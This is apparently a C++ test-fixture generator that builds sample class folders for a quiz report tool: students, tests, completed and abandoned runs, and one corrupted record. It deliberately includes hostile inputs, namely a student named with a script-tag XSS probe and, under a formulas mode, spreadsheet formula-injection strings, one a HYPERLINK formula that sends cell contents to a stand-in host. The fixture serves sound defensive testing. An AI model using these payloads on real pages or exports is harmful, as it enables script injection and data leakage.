// Makes the class folder the report page is tested and pictured with: three students (one
// named as an attack on the page), two tests taken and one not, completed runs and runs left
// early, and an answers log with one damaged record. Usage: keldrix_report_fixture FOLDER
// With --formulas, a class folder whose every text is a formula for a spreadsheet instead:
// the test's question and choices, the students' names, and forged score records' test names
// and percentages (the spreadsheet check). Usage: keldrix_report_fixture --formulas FOLDER
#include <cstring>
#include <filesystem>
#include <iostream>

#include "answers_fixture.h"
#include "testfile.h"

namespace {

struct Question {
    const char* text;
    const char* choices[4];
    char answer;
};

// Texts in code page 437 (\x82 is é).
template <size_t N> std::string Test(const Question (&qs)[N]) {
    std::vector<TestEntry> entries(N);
    for (size_t i = 0; i < N; i++) {
        std::memset(&entries[i], 0, sizeof(TestEntry));
        entries[i].Question.Set(qs[i].text);
        for (int j = 0; j < 4; j++) entries[i].Choices[j].Set(qs[i].choices[j]);
        char answer[2] = {qs[i].answer, 0};
        entries[i].Answer.Set(answer);
    }
    return ktool::TestFileBytes(entries);
}

const Question Words[] = {
    {"The opposite of ancient", {"modern", "old", "antique", "aged"}, '1'},
    {"A word for very big", {"tiny", "huge", "narrow", "thin"}, '2'},
    {"Another word for rapid", {"slow", "late", "quick", "calm"}, '3'},
    {"The opposite of generous", {"kind", "warm", "open", "mean"}, '4'},
};
const Question Pairs[] = {
    {"French for coffee", {"th\x82", "caf\x82", "lait", "pain"}, '2'},
    {"French for bread", {"pain", "vin", "eau", "sel"}, '1'},
    {"French for water", {"sel", "vin", "eau", "lait"}, '3'},
};

const Question Formulas[] = {
    {"=HYPERLINK(\"http://e.vil/\"&A1,\"x\")", {"+1+1", "-1+2", "@SUM(1,2)", " =1+1"}, '1'},
    {"\t=2+2", {"=A1", "'=3+3", "a", "b"}, '2'},
};

int FormulaFolder(const char* folder) {
    ClassLogs logs;
    logs.Test("EVIL", Test(Formulas));
    for (const char* name : {"=1+1", " =1+1", "@SUM(1,1)", "-2+3", "+4+4"})
        logs.Completed(name, "EVIL", {{1, 2, 2000}, {2, 1, 61000}}, {2026, 3, 2, 9, 0, 0});
    logs.scores += ScoreRecordBytes("Forged", "=A1+1", "=1+1");
    logs.scores += ScoreRecordBytes("=1+1", "-A1", "+1+1");
    std::filesystem::create_directories(folder);
    logs.Save(folder);
    return 0;
}

} // namespace

int main(int argc, char** argv) {
    if (argc == 3 && std::strcmp(argv[1], "--formulas") == 0) return FormulaFolder(argv[2]);
    if (argc != 2) {
        std::cerr << "usage: keldrix_report_fixture [--formulas] FOLDER\n";
        return 2;
    }
    const std::string hostile = "<script>alert(1)</script>";
    ClassLogs logs;
    logs.Test("WORDS", Test(Words));
    logs.Test("PAIRS", Test(Pairs));
    logs.Test("SPARE", Test(Pairs)); // a test nobody has taken yet
    logs.Completed("Anna B\xC3\xA9rard", "WORDS",
                   {{1, 1, 2100}, {2, 2, 1800}, {3, 1, 6400}, {4, 4, 3000}}, {2026, 3, 2, 9, 0, 0},
                   {2026, 3, 2, 9, 1, 12});
    logs.Completed("Tom Okafor", "WORDS", {{2, 1, 2500}, {1, 1, 1900}, {4, 2, 4200}, {3, 3, 5000}},
                   {2026, 3, 2, 9, 5, 0}, {2026, 3, 2, 9, 6, 40});
    logs.Abandoned(hostile, "WORDS", {{3, 1, 7000}, {1, 0, 0}}, {2026, 3, 2, 9, 10, 0},
                   {2026, 3, 2, 9, 10, 31});
    logs.Completed(hostile, "WORDS", {{1, 2, 2600}, {2, 2, 1500}, {3, 1, 8000}, {4, 4, 2700}},
                   {2026, 3, 2, 9, 12, 0}, {2026, 3, 2, 9, 13, 5});
    logs.Completed("Anna B\xC3\xA9rard", "PAIRS", {{1, 2, 1400}, {2, 1, 1200}, {3, 3, 1300}},
                   {2026, 3, 3, 10, 0, 0}, {2026, 3, 3, 10, 0, 50});
    logs.Abandoned("Tom Okafor", "PAIRS", {{2, 1, 1700}, {3, 0, 0}}, {2026, 3, 3, 10, 5, 0},
                   {2026, 3, 3, 10, 5, 20});
    logs.Completed("tom okafor", "PAIRS", {{1, 1, 3300}, {2, 1, 1600}, {3, 3, 2000}},
                   {2026, 3, 3, 10, 8, 0}, {2026, 3, 3, 10, 9, 2});
    logs.Completed("Anna B\xC3\xA9rard", "WORDS",
                   {{4, 4, 1500}, {3, 3, 2000}, {2, 2, 1100}, {1, 1, 1000}}, {2026, 3, 9, 9, 0, 0},
                   {2026, 3, 9, 9, 0, 40});
    logs.DamageLast(30); // the last run's answers record: its checksum no longer fits
    std::filesystem::create_directories(argv[1]);
    logs.Save(argv[1]);
    return 0;
}
